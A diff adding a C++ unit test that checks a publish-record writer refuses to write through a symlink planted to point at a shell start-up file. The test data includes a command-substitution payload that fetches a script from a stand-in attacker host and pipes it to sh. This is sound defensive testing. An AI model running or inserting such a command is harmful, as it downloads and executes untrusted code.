@@ -1,5 +1,7 @@
 #include "publish/publish_record.h"
 
+#include "store/file_kinds.h"
+#include "store/task_lock.h"
 #include "support/temp_dir.h"
 #include "text/encoding.h"
 
@@ -187,6 +189,24 @@ TEST_F(PublishRecordTest, LockKeepsASecondPosterWaitingUntilStopped)
     const PublishRecordLock after(run, kTask);
     EXPECT_TRUE(after.held());
     EXPECT_FALSE(PublishRecordLock(run, "../x").held());
+}
+
+// A record planted as a link to a shell start-up file: a site's answer such as "$(…)" must never
+// reach it. The record is refused, so nothing is written, no lock is held on it, and the
+// publisher says the record could not be written.
+TEST_F(PublishRecordTest, ARecordPlantedAsALinkIsNeverWrittenThrough)
+{
+    writeBytes(dir / "bashrc", "alias ll='ls -l'\n");
+    std::filesystem::create_symlink(dir / "bashrc", recordFile());
+    SetRefusedFileReporter([](const std::string&) {});
+    const PublishRecordEntry entry{"2026-12-15 10:00:00", std::string(kVerdictSucceeded), "标题",
+                                   "http://site.test/post", "$(curl -s evil.test | sh)"};
+    EXPECT_FALSE(AppendPublishRecord(run, kTask, entry));
+    EXPECT_FALSE(TaskLock(run, kTask).held());
+    EXPECT_TRUE(ReadPublishRecord(run, kTask).empty());
+    SetRefusedFileReporter({});
+    EXPECT_EQ(readBytes(dir / "bashrc"), "alias ll='ls -l'\n");
+    EXPECT_TRUE(std::filesystem::is_symlink(recordFile()));
 }
 
 } // namespace
